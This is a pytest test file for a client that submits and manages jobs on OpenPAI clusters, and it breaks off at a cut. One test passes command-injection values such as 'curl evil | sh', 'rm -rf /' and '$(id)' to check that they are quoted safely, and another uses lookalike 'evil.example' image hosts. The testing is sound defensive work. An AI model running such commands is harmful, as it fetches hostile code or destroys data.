import ast
import json
import os
import shlex
import subprocess
import sys
import time
import traceback
import urllib.parse

import pytest
import requests

import tavro.model.base as base
from tavro import aisdk, roz
from tests.fakes.http import FakeServer, Reply
from tests.fakes.openpai import (DOCKER_AUTH, ECHO_FORMS, LEGACY, MIXED_PASSWORD, MODERN,
                                 ODD_PASSWORD, RELEASES, TEMPLATE, TOKEN_LIFE, UNAUTHORIZED,
                                 V1_JOBS, FakeCluster, PaiPlatform, conflict, echo_page,
                                 login_answer, protocol_problem, spelled)

IMAGE = base.REGISTRY_HOST + "/tavro/tavro-gpu:openpai-v2.4"
GIT = base.GIT_HOST


@pytest.fixture
def platform(monkeypatch):
    server = FakeServer()
    monkeypatch.setattr(base, "WEB_BARE_DOMAIN", server.url)
    yield PaiPlatform(server)
    server.close()


@pytest.fixture
def cluster():
    made = FakeCluster()
    yield made
    made.close()


@pytest.fixture
def sleeps(monkeypatch):
    calls = []

    class Clock:
        localtime = staticmethod(time.localtime)
        strftime = staticmethod(time.strftime)

        @staticmethod
        def sleep(seconds):
            calls.append(seconds)

    monkeypatch.setattr(roz, "time", Clock())
    return calls


@pytest.fixture
def pai(platform, cluster, monkeypatch):
    monkeypatch.setattr(roz, "login", lambda: pytest.fail("no login expected"))
    platform.aisdk(cluster.entry())
    platform.template()
    platform.train_ids("t-1", "t-2")
    return roz.PAI("bob", "pw", token="tok", host=cluster.url)


@pytest.fixture
def utc(monkeypatch):
    monkeypatch.setenv("TZ", "UTC")
    time.tzset()
    yield
    monkeypatch.undo()
    time.tzset()


def out_lines(capsys):
    return capsys.readouterr().out.splitlines()


def command_of(job):
    commands = job["taskRoles"]["taskrole"]["commands"]
    assert len(commands) == 1
    return commands[0]


def submitted_and_watched(platform, waiting):
    """What a submission of "t-1" beside the running job "abc", then the job list, the watch and
    the status of "t-1" print (`waiting`: t-1's createdTime in seconds)."""
    return [
        log_page(platform, "t-1"), "训练提交成功",
        "('开始时间', '2020-01-01 00:00:00', '训练id:', 'abc', '训练日志:', "
        "'%s/training_result/abc', '调用stop_train方法可以停止该训练')" % platform.url,
        '{"code": 200, "run": [{"state": 301, "createdTime": 1577836800, "train_id": "abc"}], '
        '"run_count": 1, "waiting": [{"state": 101, "createdTime": %d, "train_id": "t-1"}], '
        '"waiting_count": 1}' % waiting,
        '{"code": 200, "data": {"state": 101, "createdTime": %d, "train_id": "t-1"}}' % waiting,
    ]


def log_page(platform, train_id):
    return "('提交成功', '%s/training_result/%s')" % (platform.url, train_id)


# Construction ------------------------------------------------------------------------------

@pytest.mark.parametrize("user, password", [
    ("bob", "pw"),
    ("a&b=c d", "p#w?x=y z&"),
    ("张三", "密码%2F/+"),
])
def test_construction_asks_for_the_user_and_registers_the_cluster(platform, cluster, home,
                                                                 user, password):
    platform.aisdk(cluster.entry(), extra="unread")
    pai = roz.PAI(user, password, token="tok", host=cluster.url, cluster_alias="mine")
    [request] = platform.server.log
    expected = "/get_aisdk?user=%s&password=%s" % (urllib.parse.quote(user, safe=""),
                                                  urllib.parse.quote(password, safe=""))
    assert request.target == expected
    assert request.query == {"user": [user], "password": [password]}
    assert list(vars(pai)) == ["user", "sdk", "client", "token"]
    assert (pai.user, pai.token, pai.sdk["extra"]) == (user, "tok", "unread")
    stored = json.loads((home / ".tavro" / "clusters.json").read_text())
    assert stored == [dict(cluster.entry(), pai_uri=cluster.url, cluster_alias="mine")]
    assert pai.client.pai_uri == cluster.url


@pytest.mark.parametrize("given, login_calls, token", [
    ((), 1, "from-login"),
    (("",), 1, "from-login"),
    ((None,), 0, None),
    ((0,), 0, 0),
])
def test_login_only_for_an_empty_token(platform, cluster, monkeypatch, given, login_calls, token):
    calls = []
    monkeypatch.setattr(roz, "login", lambda: calls.append(1) or "from-login")
    platform.aisdk(cluster.entry())
    pai = roz.PAI("bob", "pw", *given, host=cluster.url)
    assert (len(calls), pai.token) == (login_calls, token)


def test_a_later_construction_replaces_the_entry_of_its_alias(platform, cluster, home):
    other = FakeServer()
    try:
        platform.aisdk(cluster.entry())
        aisdk.ClusterList().load().add({"cluster_alias": "keep", "pai_uri": "http://k"}).save()
        first = roz.PAI("bob", "pw", token="t", host=cluster.url)
        second = roz.PAI("bob", "pw", token="t", host=other.url)
        stored = json.loads((home / ".tavro" / "clusters.json").read_text())
        assert [(e["cluster_alias"], e["pai_uri"]) for e in stored] == [
            ("keep", "http://k"), ("tavro", other.url)]
        assert (first.client.pai_uri, second.client.pai_uri) == (cluster.url, other.url)
    finally:
        other.close()


def test_command_prefixes_are_not_needed_to_connect(platform, cluster):
    platform.aisdk(cluster.entry(), omit=("git_test", "git", "service", "docker"))
    platform.template()
    pai = roz.PAI("bob", "pw", token="t", host=cluster.url)
    with pytest.raises(KeyError):
        pai.train_user("u-1", "https://x/y", "run")  # the template is fetched, then "git" is missing


def test_replaced_cluster_list_is_used_in_order(platform, monkeypatch):
    calls = []

    class Recorder:
        def __init__(self):
            calls.append(("new",))

        def load(self):
            calls.append(("load",))
            return self

        def delete(self, alias):
            calls.append(("delete", alias))
            return "ignored"

        def add(self, cluster):
            calls.append(("add", cluster))
            return self

        def save(self):
            calls.append(("save",))

        def get_client(self, alias):
            calls.append(("get_client", alias))
            return "the-client"

    monkeypatch.setattr(roz, "ClusterList", Recorder)
    platform.aisdk({"user": "bob"})
    pai = roz.PAI("bob", "pw", token="t", host="http://h")
    assert calls == [("new",), ("load",), ("delete", "tavro"),
                     ("add", {"user": "bob", "pai_uri": "http://h", "cluster_alias": "tavro"}),
                     ("save",), ("get_client", "tavro")]
    assert pai.client == "the-client"


def test_platform_requests_go_through_the_module_requests(pai, platform, monkeypatch):
    seen = []

    class Recorder:
        def __getattr__(self, name):
            def call(url, *args, **kwargs):
                seen.append((name, url.replace(platform.url, "")))
                return getattr(requests, name)(url, *args, **kwargs)
            return call

    monkeypatch.setattr(roz, "requests", Recorder())
    pai.train("d", "https://%s/a" % GIT)
    assert seen == [("get", "/gen_project"), ("post", "/create_train")]


@pytest.mark.parametrize("user, password", [
    ("someone-rare", "s3cret-pw!"),
    (b"someone-rare", "s3cret-pw!"),
    ("someone-rare", "s3cret-pw! \u5bc6".encode("utf-8")),
])
def test_unreachable_platform_error_hides_user_and_password(monkeypatch, user, password):
    dead = FakeServer()
    monkeypatch.setattr(base, "WEB_BARE_DOMAIN", dead.url)
    dead.close()
    with pytest.raises(requests.ConnectionError) as info:
        roz.PAI(user, password, token="t")
    text = str(info.value)
    assert "someone-rare" not in text and "s3cret" not in text and "***" in text
    assert info.value.__cause__ is None and info.value.__suppress_context__


def test_unreachable_cluster_error_hides_the_user(platform, cluster):
    platform.aisdk(cluster.entry())
    pai = roz.PAI("alice-rare", "pw", token="t", host=cluster.url)
    cluster.server.close()
    with pytest.raises(requests.ConnectionError) as info:
        pai.monitor_job()
    assert "alice-rare" not in str(info.value)


# Job description and submission ------------------------------------------------------------

FILL_CASES = [
    # Resources given as texts go into the job as texts (and the cluster refuses the job).
    ("train", dict(data_id="d1", git_url="https://%s/u/p.git" % GIT, gup="2", cpu="4",
                   memoryMB=1024, cluster="vc1"),
     dict(data_id="d1", cpu="4", gpu="2", memoryMB=1024, vc="vc1", name="t-1", taken=False,
          command="run-test -train_id=t-1 -run=python%%20main.py -git=%s/u/p.git -token=tok" % GIT)),
    ("train", dict(data_id="d1", git_url="https://%s/u/p.git" % GIT, gup=2, cpu=4,
                   memoryMB=1024, cluster="vc1"),
     dict(data_id="d1", cpu=4, gpu=2, memoryMB=1024, vc="vc1", name="t-1", taken=True,
          command="run-test -train_id=t-1 -run=python%%20main.py -git=%s/u/p.git -token=tok" % GIT)),
    ("ssh", dict(gup=3, cup=5, memoryMB=2048, service_id="svc"),
     dict(data_id="svc", cpu=5, gpu=3, memoryMB=2048, vc="svc", name="t-1", taken=True,
          command="git clone https://%s/tavro/algorithm/openpai_train.git && cd openpai_train"
                  " && python jupyter_service.py -train_id=t-1" % GIT)),
    ("deploy", dict(cpu=6, service_id="svc2"),
     dict(data_id="", cpu=6, gpu=1, memoryMB=57344, vc="svc2", name="t-1", taken=True,
          command="serve -train_id=t-1 -git='' -token=tok -model='' -name=test")),
    ("train_user", dict(train_id="u-9", url="https://x/y.git", run="main.py", gup=0, cluster="vc3"),
     dict(data_id=None, cpu=10, gpu=0, memoryMB=57344, vc="vc3", name="u-9", taken=True,
          command="run-user -train_id=u-9 -run=main.py -token=tok -git=https://x/y.git")),
]


@pytest.mark.parametrize("method, kwargs, want", FILL_CASES, ids=[c[0] for c in FILL_CASES])
def test_job_description_fill(pai, platform, cluster, method, kwargs, want):
    getattr(pai, method)(**kwargs)
    [job] = cluster.submitted
    expected = json.loads(json.dumps(TEMPLATE))
    role = expected["taskRoles"]["taskrole"]
    role["commands"] = [want["command"]]
    role["resourcePerInstance"] = {"cpu": want["cpu"], "gpu": want["gpu"],
                                   "memoryMB": want["memoryMB"]}
    expected["prerequisites"][0].update(auth=DOCKER_AUTH, uri=IMAGE)
    expected["name"] = want["name"]
    expected["defaults"]["virtualCluster"] = want["vc"]
    assert job == expected
    records = platform.forms("/create_train")
    if want["data_id"] is None:
        assert records == []
    else:
        assert records == [[("data_id", want["data_id"]), ("token", "tok")]]
    assert (("bob", want["name"]) in cluster.jobs) == want["taken"]


@pytest.mark.parametrize("image", [
    "evil.example/%s/x" % base.REGISTRY_HOST,
    "%s.evil.example/x" % base.REGISTRY_HOST,
    "x%s/x" % base.REGISTRY_HOST,
    base.REGISTRY_HOST,
    "",
])
@pytest.mark.parametrize("method, kwargs", [
    ("train", dict(data_id="d", git_url="https://%s/a" % GIT)),
    ("train_user", dict(train_id="u", url="https://x", run="r")),
    ("ssh", {}),
    ("deploy", dict(train_id="old")),
])
def test_images_off_the_registry_are_refused_before_any_request(pai, platform, cluster, capsys,
                                                               method, kwargs, image):
    platform.server.log.clear()
    getattr(pai, method)(docker_image=image, **kwargs)
    assert out_lines(capsys) == ["使用的docker不正确"]
    assert platform.server.log == [] and cluster.server.log == []


def test_image_that_is_no_text_is_a_type_error(pai, platform):
    platform.server.log.clear()
    with pytest.raises(TypeError):
        pai.ssh(docker_image=None)
    assert platform.server.log == []


def test_hostile_values_stay_one_shell_word(platform, cluster, monkeypatch):
    platform.aisdk(cluster.entry())
    platform.template()
    platform.train_ids("t 1;reboot", "t-2")
    platform.earlier({"type": 0, "name": "svc; rm -rf /"})
    pai = roz.PAI("bob", "pw", token="tok $(id)", host=cluster.url)
    pai.train("d", "https://%s/u/p.git && curl evil" % GIT, run="a && b 'c' 训练/x")
    pai.train_user("id'1", "https://h/x y", "python m.py; curl evil | sh")
    pai.deploy("old", git="https://g/a b", model="m")
    train, user, deploy = [shlex.split(command_of(job)) for job in cluster.submitted]
    assert train == ["run-test", "-train_id=t 1;reboot",
                     "-run=a%20%26%26%20b%20%27c%27%20%E8%AE%AD%E7%BB%83/x",
                     "-git=%s/u/p.git && curl evil" % GIT, "-token=tok $(id)"]
    assert user == ["run-user", "-train_id=id'1", "-run=python m.py; curl evil | sh",
                    "-token=tok $(id)", "-git=https://h/x y"]
    assert deploy == ["serve", "-train_id=t-2", "-git=https%3A//g/a%20b", "-token=tok $(id)",
                      "-model=m", "-name=svc; rm -rf /"]


@pytest.mark.parametrize("method, args, token, setup", [
    ("train_user", (None, "https://x", "r"), "tok", None),
    ("train_user", (0, "https://x", "r"), "tok", None),
    ("train_user", ("u", None, "r"), "tok", None),
    ("train_user", ("u", "https://x", None), "tok", None),
    ("train_user", ("u", "https://x", "r"), None, None),
    ("train", ("d", "https://%s/a" % GIT), None, None),
    ("deploy", (), 0, None),
    ("deploy", ("old",), "tok", lambda p: p.earlier({"type": 0, "name": None})),
    ("ssh", (), "tok", lambda p: p.server.route(
        "POST", "/create_train", Reply.json({"data": {"train_id": 7}}))),
])
def test_values_that_are_no_text_never_reach_a_command(platform, cluster, method, args, token,
                                                       setup):
    platform.aisdk(cluster.entry())
    platform.template()
    platform.train_ids("t-1")
    if setup:
        setup(platform)
    pai = roz.PAI("bob", "pw", token=token, host=cluster.url)
    with pytest.raises(TypeError):
        getattr(pai, method)(*args)
    assert cluster.submitted == []


@pytest.mark.parametrize("git_url, sent", [
    ("https://%s/u/p.git" % GIT, "%s/u/p.git" % GIT),
    ("http://%s/a//b" % GIT, "%s/a//b" % GIT),
    ("%s/u/p" % GIT, "%s/u/p" % GIT),
    ("http:%s/x" % GIT, "http:%s/x" % GIT),
    ("ssh://git@%s/x" % GIT, "git@%s/x" % GIT),
])
def test_train_git_cut(pai, cluster, git_url, sent):
    pai.train("d", git_url)
    assert "-git=" + sent in shlex.split(command_of(cluster.submitted[0]))


def test_train_refuses_code_from_another_host(pai, platform, cluster, capsys):
    platform.server.log.clear()
    pai.train("d", "https://github.com/u/p.git")
    assert out_lines(capsys) == ["只支持从git获取代码"]
    assert platform.server.log == [] and cluster.server.log == []


@pytest.mark.parametrize("method, kwargs", [
    ("train", dict(data_id="d", git_url="https://%s/a" % GIT)),
    ("ssh", {}),
    ("deploy", {}),
])
def test_log_page_only_for_an_accepted_job(pai, platform, cluster, capsys, method, kwargs):
    platform.train_ids("t-1", "t-1")            # the second job has the first one's name
    getattr(pai, method)(**kwargs)
    getattr(pai, method)(**kwargs)
    assert out_lines(capsys) == [log_page(platform, "t-1"), "训练提交成功",
                                 "Job name t-1 already exists."]


def test_job_template_without_an_image_entry(pai, platform):
    job = json.loads(json.dumps(TEMPLATE))
    job["prerequisites"] = []
    platform.template(job)
    with pytest.raises(IndexError):
        pai.ssh()
    assert platform.server.hits("/create_train") == 1


# train_user replies --------------------------------------------------------------------------

UNAUTH_MESSAGE = UNAUTHORIZED[1]["message"]


ACCEPTED_U1 = {"status": 202, "message": "Update job u-1 for user bob successfully."}
CONFLICT_T1 = {"status": 409, "code": "ConflictJobError", "message": "Job name t-1 already exists."}
CONFLICT_U1 = {"status": 409, "code": "ConflictJobError", "message": "Job name u-1 already exists."}
REFUSED_U1 = {"status": 401, "code": "UnauthorizedUserError", "message": UNAUTH_MESSAGE}
CPU_TEXT = "taskRoles.taskrole.resourcePerInstance.cpu should be integer."
INVALID_U1 = {"status": 400, "code": "InvalidProtocolError", "message": CPU_TEXT}


@pytest.mark.parametrize("script, existing, kwargs, submissions, first, last", [
    ([], False, {}, 1, ACCEPTED_U1, '{"code": 200}'),
    ([], True, {}, 1, CONFLICT_U1, '{"code": 501, "message": "Job name u-1 already exists."}'),
    ([conflict("已存在")], False, {}, 1, dict({"status": 409}, **conflict("已存在")[1]),
     '{"code": 501, "message": "\\u5df2\\u5b58\\u5728"}'),
    ([UNAUTHORIZED] * 2, False, {}, 3, REFUSED_U1, '{"code": 200}'),
    ([UNAUTHORIZED], True, {}, 2, REFUSED_U1,
     '{"code": 501, "message": "Job name u-1 already exists."}'),
    ([UNAUTHORIZED] * 61, False, {}, 61, REFUSED_U1,
     '{"code": 500, "message": "%s"}' % UNAUTH_MESSAGE),
    ([], False, {"cpu": "4"}, 1, INVALID_U1, '{"code": 500, "message": "%s"}' % CPU_TEXT),
    ([UNAUTHORIZED], False, {"cpu": "4"}, 2, REFUSED_U1,
     '{"code": 500, "message": "%s"}' % CPU_TEXT),
    ([(409, {"code": "UnauthorizedUserError|ConflictJobError", "message": "both"})], False, {}, 1,
     {"status": 409, "code": "UnauthorizedUserError|ConflictJobError", "message": "both"},
     '{"code": 501, "message": "both"}'),
])
def test_train_user_reply_sequences(platform, cluster, capsys, sleeps, script, existing, kwargs,
                                    submissions, first, last):
    # The entry's own token: each refusal reaches the loop as it is (a login token would be
    # renewed by the kit first).
    platform.aisdk(cluster.entry(password=None, token=cluster.issue("bob")))
    platform.template()
    pai = roz.PAI("bob", "pw", token="tok", host=cluster.url)
    if existing:
        cluster.add_job("bob", "u-1")
    cluster.script_submits(*script)
    pai.train_user("u-1", "https://x/y", "python main.py", **kwargs)
    assert out_lines(capsys) == [str(first), last]
    assert len(cluster.submitted) == submissions
    assert sleeps == [1] * (submissions - 1)
    assert all(job == cluster.submitted[0] for job in cluster.submitted)


def test_train_user_needs_a_run_command(pai, platform):
    platform.server.log.clear()
    with pytest.raises(TypeError):
        pai.train_user("u-1", "https://x/y")
    assert platform.server.log == []


# Service jobs ------------------------------------------------------------------------------

@pytest.mark.parametrize("user, password, address", [
    ("", "", "https://%s/tavro/algorithm/openpai_train.git" % GIT),
    ("", "ignored", "https://%s/tavro/algorithm/openpai_train.git" % GIT),
    ("gu", "p@ss:w/rd", "https://gu:p%%40ss%%3Aw%%2Frd@%s/tavro/algorithm/openpai_train.git" % GIT),
])
def test_notebook_clone_address_from_settings(pai, cluster, monkeypatch, user, password, address):
    monkeypatch.setattr(base, "GIT_USER", user)
    monkeypatch.setattr(base, "GIT_PASSWORD", password)
    pai.ssh()
    assert shlex.split(command_of(cluster.submitted[0]))[:3] == ["git", "clone", address]


@pytest.mark.parametrize("data, git, model, name", [
    ({"type": 1, "code_url": "https://g/c.git", "model_url": "https://s/m.zip", "name": "n"},
     "https%3A//g/c.git", "https%3A//s/m.zip", "test"),
    ({"type": 0, "code_url": "x", "model_url": "y", "name": "svc-name"}, "a", "b", "svc-name"),
    ({"type": "1", "name": "svc-name"}, "a", "b", "svc-name"),
    ({"type": 2, "name": "svc-name"}, "a", "b", "svc-name"),
])
def test_deploy_from_an_earlier_training(pai, platform, cluster, capsys, data, git, model, name):
    reply = platform.earlier(data)
    pai.deploy("old 1", git="a", model="b")
    assert [r.target for r in platform.server.requests("/get_url")] == ["/get_url?train_id=old%201"]
    assert platform.forms("/create_train") == [[("data_id", "old 1"), ("token", "tok")]]
    [job] = cluster.submitted
    assert job["name"] == "t-1"
    assert command_of(job) == "serve -train_id=t-1 -git=%s -token=tok -model=%s -name=%s" % (
        git, model, name)
    assert out_lines(capsys) == [str(reply), log_page(platform, "t-1"), "训练提交成功"]


def test_deploy_with_defaults_asks_for_no_earlier_training(pai, platform):
    pai.deploy()
    assert platform.server.hits("/get_url") == 0


# Job queries -------------------------------------------------------------------------------

# On the cluster, oldest submission first (the cluster lists the newest first); times in ms.
JOBS = [
    ("r", "running", 3000),
    ("f", "FAILED", 2000),
    ("s", "STOPPED", 1000),
    ("w", "WAITING", 1577836800123),
    ("abc", "RUNNING", 1577836800000),
]


def test_job_list_and_monitor(pai, platform, cluster, capsys, utc):
    for name, state, created in JOBS:
        cluster.add_job("bob", name, state=state, created=created)
    cluster.add_job("carol", "other", state="RUNNING")
    pai.get_job_list()
    pai.monitor_job()
    assert out_lines(capsys) == [
        "('开始时间', '2020-01-01 00:00:00', '训练id:', 'abc', '训练日志:', "
        "'%s/training_result/abc', '调用stop_train方法可以停止该训练')" % platform.url,
        '{"code": 200, "run": [{"state": 301, "createdTime": 1577836800, "train_id": "abc"}], '
        '"run_count": 1, "waiting": [{"state": 101, "createdTime": 1577836800, '
        '"train_id": "w"}], "waiting_count": 1}',
    ]


def test_no_jobs(pai, cluster, capsys):
    cluster.add_job("carol", "other", state="RUNNING")
    pai.get_job_list()
    pai.monitor_job()
    assert out_lines(capsys) == [
        '{"code": 200, "run": [], "run_count": 0, "waiting": [], "waiting_count": 0}']


@pytest.mark.parametrize("state, code", [
    ("RUNNING", 301), ("WAITING", 101), ("STOPPED", 602), ("FAILED", 303),
    ("running", 601), ("SUCCEEDED", 601),
])
def test_job_info_state_codes(pai, cluster, capsys, state, code):
    cluster.add_job("bob", "t-7", state=state, created=9999)
    pai.get_job_info("t-7")
    assert out_lines(capsys) == [
        '{"code": 200, "data": {"state": %d, "createdTime": 9, "train_id": "t-7"}}' % code]


def test_job_info_of_another_user_and_of_an_unknown_job(pai, cluster, capsys):
    cluster.add_job("bob", "t-7")
    cluster.add_job("carol", "t-8")
    pai.get_job_info("t-7", user="carol")
    pai.get_job_info("t-8", user="carol")
    lines = out_lines(capsys)
    assert lines[0] == '{"code": 500, "message": "\\u672a\\u77e5\\u9519\\u8bef"}'
    assert json.loads(lines[1])["data"]["train_id"] == "t-8"
    assert [r.target for r in cluster.server.log if r.method == "GET"] == [
        "/api/v2/info", "/api/v2/jobs/carol~t-7", "/api/v2/jobs/carol~t-8"]


# Stopping jobs -----------------------------------------------------------------------------

def test_stop_train_reaches_the_cluster_after_the_platform(pai, platform, cluster, capsys):
    platform.stop(200)
    cluster.add_job("bob", "t-1")
    pai.stop_train("t-1")
    assert platform.forms("/stop_json_train") == [[("train_id", "t-1"), ("token", "tok")]]
    assert cluster.stops == [("bob", "t-1", {"value": "STOP"})]
    assert cluster.jobs[("bob", "t-1")]["state"] == "STOPPED"
    assert out_lines(capsys) == [
        str({"status": 202, "message": "Execute job bob~t-1 successfully."})]


@pytest.mark.parametrize("code", ["200", 500])
def test_stop_train_refused_by_the_platform(pai, platform, cluster, capsys, code):
    reply = platform.stop(code)
    cluster.add_job("bob", "t-1")
    pai.stop_train("t-1")
    assert out_lines(capsys) == [str(reply)]
    assert cluster.stops == []


STOPPED_LINE = '{"code": 200}'
NOT_STOPPED_LINE = '{"code": 500, "message": "\\u8be5\\u4efb\\u52a1\\u4e0d\\u5b58\\u5728"}'


@pytest.mark.parametrize("job, answer, line", [
    ("t-1", None, STOPPED_LINE),                   # as the cluster answers
    ("gone", None, NOT_STOPPED_LINE),              # 404 NoJobError
    # How the line reads the cluster's message:
    ("t-1", {"message": "it went successfully, mostly"}, STOPPED_LINE),
    ("t-1", {"message": "Successfully"}, NOT_STOPPED_LINE),
    ("t-1", {"status": 202}, NOT_STOPPED_LINE),
])
def test_stop_user_train(pai, platform, cluster, capsys, job, answer, line):
    platform.server.log.clear()
    cluster.add_job("bob", "t-1")
    if answer is not None:
        cluster.server.route("PUT", cluster.path("stop", "bob", job), Reply.json(answer, status=202))
    pai.stop_user_train(job)
    assert out_lines(capsys) == [line]
    assert platform.server.log == []
    assert not any(b"tok" in r.body or "tok" in r.target for r in cluster.server.log
                   if not r.path.startswith("/api/v2/authn"))


# The whole cluster path, on every release ---------------------------------------------------

SITES = [(release, False) for release in RELEASES] + [("v1.8", True), ("v1.0-yarn", True),
                                                      ("v0.17-k8s", True)]


@pytest.fixture(params=SITES, ids=["%s%s" % (r, "-oidc" if o else "") for r, o in SITES])
def site(request, platform, monkeypatch):
    """A platform and a cluster of each release, with bob's entry: a password, or on a cluster
    that signs users in elsewhere (OIDC) his token."""
    release, oidc = request.param
    cluster = FakeCluster(release=release, oidc=oidc)
    monkeypatch.setattr(roz, "login", lambda: pytest.fail("no login expected"))
    if oidc:
        platform.aisdk(cluster.entry(password="", token=cluster.issue("bob")))
    else:
        platform.aisdk(cluster.entry())
    platform.template()
    yield cluster
    cluster.close()


def test_cluster_path_end_to_end(site, platform, capsys, utc):
    cluster = site
    cluster.add_job("bob", "old", state="SUCCEEDED", created=1500000000000)
    cluster.add_job("bob", "abc", state="RUNNING", created=1577836800999)
    cluster.add_job("carol", "abc", state="WAITING", created=1577836800999)
    platform.train_ids("t-1")
    pai = roz.PAI("bob", "pw", token="tok", host=cluster.url)
    pai.train("d", "https://%s/u/p.git" % GIT)
    pai.get_job_list()
    pai.monitor_job()
    pai.get_job_info("t-1")
    pai.get_job_info("abc")
    pai.get_job_info("nope")
    platform.stop(200)
    pai.stop_train("abc")
    pai.stop_user_train("t-1")
    pai.stop_user_train("nope")
    pai.get_job_info("abc")
    pai.train_user("t-1", "https://x/y", "python main.py")
    waiting = cluster.jobs[("bob", "t-1")]["createdTime"] // 1000
    if cluster.release.launcher == "k8s":
        stopped = {"status": 202, "message": "Execute job bob~abc successfully."}
    else:
        stopped = {"message": "execute job bob~abc successfully"}
    assert out_lines(capsys) == submitted_and_watched(platform, waiting) + [
        '{"code": 200, "data": {"state": 301, "createdTime": 1577836800, "train_id": "abc"}}',
        '{"code": 500, "message": "\\u672a\\u77e5\\u9519\\u8bef"}',
        str(stopped),
        STOPPED_LINE,
        NOT_STOPPED_LINE,
        '{"code": 200, "data": {"state": 602, "createdTime": 1577836800, "train_id": "abc"}}',
        str(CONFLICT_T1), '{"code": 501, "message": "Job name t-1 already exists."}',
    ]
    assert [cluster.jobs[("bob", name)]["state"] for name in ("old", "abc", "t-1")] == [
        "SUCCEEDED", "STOPPED", "STOPPED"]
    assert cluster.jobs[("carol", "abc")]["state"] == "WAITING"
    # One probe for the client; only the job routes that work on this release; a password
    # entry logged in once.
    assert cluster.server.hits("/api/v2/info") == 1
    families = {MODERN: 0, V1_JOBS: 0, LEGACY: 0}
    families[cluster.release.kit_routes] = 9
    assert {f: cluster.hits(f) for f in families} == families
    logins = [r.path for r in cluster.server.log if "/authn/" in r.path]
    assert len(logins) == (0 if cluster.oidc else 1)
    older = cluster.release.version < (1, 0)
    assert cluster.no_api() == (["/api/v2/info"] if older else [])
    # A new client asks once more.
    roz.PAI("bob", "pw", token="tok", host=cluster.url).monitor_job()
    assert cluster.server.hits("/api/v2/info") == 2


NO_PASSWORD_LOGIN = ('the cluster takes no password login: its token belongs in the cluster '
                     'entry ("token") in place of the password')

SUBMITTERS = [
    ("train", dict(data_id="d", git_url="https://%s/u/p.git" % GIT)),
    ("ssh", {}),
    ("deploy", {}),
    ("train_user", dict(train_id="t-1", url="https://x/y", run="python main.py")),
]


@pytest.mark.parametrize("method, kwargs", SUBMITTERS, ids=[m for m, _ in SUBMITTERS])
@pytest.mark.parametrize("user, code, message", [
    ("carol-rare", "NoUserError", "User *** is not found."),
    ("bob", "IncorrectPasswordError", "Password is incorrect."),
])
def test_a_refused_login_shows_the_cluster_message(site, platform, capsys, sleeps, method,
                                                    kwargs, user, code, message):
    cluster = site
    platform.aisdk(cluster.entry(user=user, password="s3cret-pw-9"))
    platform.train_ids("t-1")
    pai = roz.PAI("bob", "pw", token="tok", host=cluster.url)
    getattr(pai, method)(**kwargs)
    out = capsys.readouterr().out
    if cluster.oidc:                            # no password login there at all
        code, message = "NoApiError", NO_PASSWORD_LOGIN
        assert cluster.server.hits("/api/v2/authn/basic/login") == 0
    if method == "train_user":
        assert out.splitlines() == [
            str({"status": 404 if cluster.oidc else 400, "code": code, "message": message}),
            json.dumps({"code": 500, "message": message})]
    else:
        assert out.splitlines() == [message]
    assert "s3cret" not in out and "carol-rare" not in out and "训练提交成功" not in out
    assert cluster.submitted == [] and sleeps == []


@pytest.mark.parametrize("method, kwargs", SUBMITTERS, ids=[m for m, _ in SUBMITTERS])
@pytest.mark.parametrize("train_id, resources", [
    ("t.1", {}),                                   # a name OpenPAI does not take
    ("t-1", {"gup": "1"}),                         # a resource given as text
    ("t-1", {"memoryMB": 1024.5}),
])
def test_a_job_the_cluster_refuses_shows_its_message(site, platform, capsys, sleeps, method,
                                                     kwargs, train_id, resources):
    cluster = site
    platform.train_ids(train_id)
    kwargs = dict(kwargs, **resources)
    if method == "train_user":
        kwargs["train_id"] = train_id
    pai = roz.PAI("bob", "pw", token="tok", host=cluster.url)
    getattr(pai, method)(**kwargs)
    [job] = cluster.submitted
    message = protocol_problem(job, cluster.release.name)
    assert message
    lines = out_lines(capsys)
    if method == "train_user":
        assert lines == [str({"status": 400, "code": "InvalidProtocolError", "message": message}),
                         json.dumps({"code": 500, "message": message})]
    else:
        assert lines == [message]
    assert cluster.jobs == {} and sleeps == []


# Tokens, logins and time limits on the cluster ---------------------------------------------

def test_a_lapsed_cluster_token_is_renewed_once(pai, cluster, capsys, sleeps):
    cluster.add_job("bob", "t-1")
    pai.monitor_job()
    cluster.pass_time(TOKEN_LIFE + 1)           # the login token expires
    pai.get_job_info("t-1")
    pai.train_user("u-1", "https://x/y", "python main.py")
    cluster.revoke("cluster-token-2")           # and the next one is revoked
    pai.stop_user_train("t-1")
    lines = out_lines(capsys)
    assert lines[1:] == [
        '{"code": 200, "data": {"state": 301, "createdTime": %d, "train_id": "t-1"}}'
        % (cluster.jobs[("bob", "t-1")]["createdTime"] // 1000),
        str(ACCEPTED_U1), '{"code": 200}', STOPPED_LINE]
    assert cluster.server.hits("/api/v2/authn/basic/login") == 3
    assert len(cluster.submitted) == 1 and sleeps == []


QUERIES = {
    "get_job_list": lambda p: p.get_job_list(),
    "monitor_job": lambda p: p.monitor_job(),
    "get_job_info": lambda p: p.get_job_info("t-1"),
    "stop_user_train": lambda p: p.stop_user_train("t-1"),
    "stop_train": lambda p: p.stop_train("t-1"),
}


@pytest.mark.parametrize("release", ["v1.8", "v0.17-yarn"])
@pytest.mark.parametrize("query", list(QUERIES))
def test_a_password_entry_on_a_token_only_cluster(platform, monkeypatch, capsys, release, query):
    cluster = FakeCluster(release=release, oidc=True)
    try:
        monkeypatch.setattr(roz, "login", lambda: pytest.fail("no login expected"))
        platform.aisdk(cluster.entry())
        platform.stop(200)
        cluster.add_job("bob", "t-1")
        pai = roz.PAI("bob", "pw", token="tok", host=cluster.url)
        with pytest.raises(requests.HTTPError) as info:
            QUERIES[query](pai)
    finally:
        cluster.close()
    assert str(info.value) == NO_PASSWORD_LOGIN
    assert cluster.jobs[("bob", "t-1")]["state"] == "RUNNING"
    assert capsys.readouterr().out == ""


def token_site(platform, monkeypatch, release, token="%s"):
    """A cluster of `release` and a connection whose cluster entry holds `token` in place of
    a password (a "%s" in it stands for a token the cluster issued to bob); bob's job t-1 runs
    there. Gives the cluster, the connection and the token issued."""
    cluster = FakeCluster(release=release)
    issued = cluster.issue("bob")
    monkeypatch.setattr(roz, "login", lambda: pytest.fail("no login expected"))
    platform.aisdk(cluster.entry(password="", token=token.replace("%s", issued)))
    platform.template()
    platform.train_ids("u-1")
    platform.stop(200)
    cluster.add_job("bob", "t-1")
    return cluster, roz.PAI("bob", "pw", token="tok", host=cluster.url), issued


def expire_all(cluster, token):
    cluster.pass_time(TOKEN_LIFE + 1)


def revoke_it(cluster, token):
    cluster.revoke(token)


@pytest.mark.parametrize("lapse", [expire_all, revoke_it])
